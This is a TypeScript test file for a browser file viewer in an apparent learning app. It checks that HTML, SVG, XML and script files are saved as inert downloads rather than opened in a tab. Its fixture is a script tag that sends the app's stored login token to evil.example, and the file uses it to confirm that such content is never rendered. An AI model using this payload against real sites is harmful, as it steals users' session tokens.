import { beforeEach, describe, expect, it, vi } from 'vitest';
import { BrowserFileViewer } from './file_viewer';

// jsdom's blobs are read only through a FileReader.
const textOf = (blob: Blob) =>
  new Promise<string>((done) => {
    const reader = new FileReader();
    reader.onload = () => done(String(reader.result));
    reader.readAsText(blob);
  });

describe('the browser file viewer', () => {
  let addresses: Map<string, Blob>;
  let opened: string[];
  let saved: { name: string; content: Blob }[];

  beforeEach(() => {
    addresses = new Map();
    opened = [];
    saved = [];
    // jsdom makes no blob addresses.
    URL.createObjectURL = (blob: Blob) => {
      const address = `blob:http://localhost:3000/${addresses.size + 1}`;
      addresses.set(address, blob);
      return address;
    };
    URL.revokeObjectURL = () => {};
    vi.spyOn(window, 'open').mockImplementation((address) => {
      opened.push(String(address));
      return null;
    });
    vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(function (this: HTMLAnchorElement) {
      saved.push({ name: this.download, content: addresses.get(this.href)! });
    });
  });

  /** What a tap on the file did: the types of the tabs opened, and the files saved. */
  async function outcome() {
    const files = await Promise.all(saved.map(async ({ name, content }) => ({ name, type: content.type, text: await textOf(content) })));
    return { tabs: opened.map((address) => addresses.get(address)!.type), saved: files };
  }

  const SCRIPT = '<script>fetch("https://evil.example/?t=" + localStorage.getItem("CapacitorStorage.lms_token"))</script>';

  it.each<[string, string, string | undefined]>([
    ['a page', 'timetable.html', 'text/html'],
    ['a page in capitals, with a charset', 'timetable.html', 'Text/HTML; charset=utf-8'],
    ['an XHTML page', 'timetable.xhtml', 'application/xhtml+xml'],
    ['a drawing', 'logo.svg', 'image/svg+xml'],
    ['an XML document', 'data.xml', 'text/xml'],
    ['a script', 'app.js', 'application/javascript'],
    ['a page without a type', 'timetable.html', undefined],
  ])('saves %s it received as a download under its name, and opens no tab', async (_case, name, contentType) => {
    const viewer = new BrowserFileViewer();
    const path = viewer.pathOf('41', name);
    await viewer.write(path, new Blob([SCRIPT], { type: contentType ?? '' }));
    await viewer.open(path, contentType);
    expect(await outcome()).toEqual({ tabs: [], saved: [{ name, type: 'application/octet-stream', text: SCRIPT }] });
  });

  it('judges a file kept earlier by its own type when opened again without one', async () => {
    const viewer = new BrowserFileViewer();
    const page = viewer.pathOf('41', 'timetable.pdf');
    await viewer.write(page, new Blob([SCRIPT], { type: 'text/html' }));
    await viewer.open(page);
    expect((await outcome()).saved.map((file) => [file.name, file.type])).toEqual([['timetable.pdf', 'application/octet-stream']]);
  });

  it.each<[string, string, string | undefined, string]>([
    ['a PDF', 'syllabus.pdf', 'application/pdf', 'application/pdf'],
    ['plain text', 'notes.txt', 'text/plain; charset=UTF-8', 'text/plain;charset=utf-8'],
    ['a picture', 'whiteboard.png', 'image/png', 'image/png'],
    ['a video', 'preview.mp4', 'video/mp4', 'video/mp4'],
    ['a PDF without a type', 'syllabus.pdf', undefined, 'application/pdf'],
  ])('opens %s in a new tab typed as what it is', async (_case, name, contentType, shown) => {
    const viewer = new BrowserFileViewer();
    const path = viewer.pathOf('7', name);
    await viewer.write(path, new Blob(['content'], { type: contentType ?? '' }));
    await viewer.open(path, contentType);
    expect(await outcome()).toEqual({ tabs: [shown], saved: [] });
  });

  it.each<[string, Blob, string, { tabs: string[]; saved: { name: string; type: string; text: string }[] }]>([
    ['a page', new Blob([SCRIPT], { type: 'text/html' }), 'page.html', { tabs: [], saved: [{ name: 'page.html', type: 'application/octet-stream', text: SCRIPT }] }],
    ['a drawing', new Blob([SCRIPT], { type: 'image/svg+xml' }), 'logo.svg', { tabs: [], saved: [{ name: 'logo.svg', type: 'application/octet-stream', text: SCRIPT }] }],
    ['a page without a type', new Blob([SCRIPT]), 'page.html', { tabs: [], saved: [{ name: 'page.html', type: 'application/octet-stream', text: SCRIPT }] }],
    ['a PDF', new Blob(['%PDF-1.4'], { type: 'application/pdf' }), 'homework.pdf', { tabs: ['application/pdf'], saved: [] }],
  ])('treats %s the student picked here the same way', async (_case, content, name, expected) => {
    await new BrowserFileViewer().openContent(content, name);
    expect(await outcome()).toEqual(expected);
  });
});
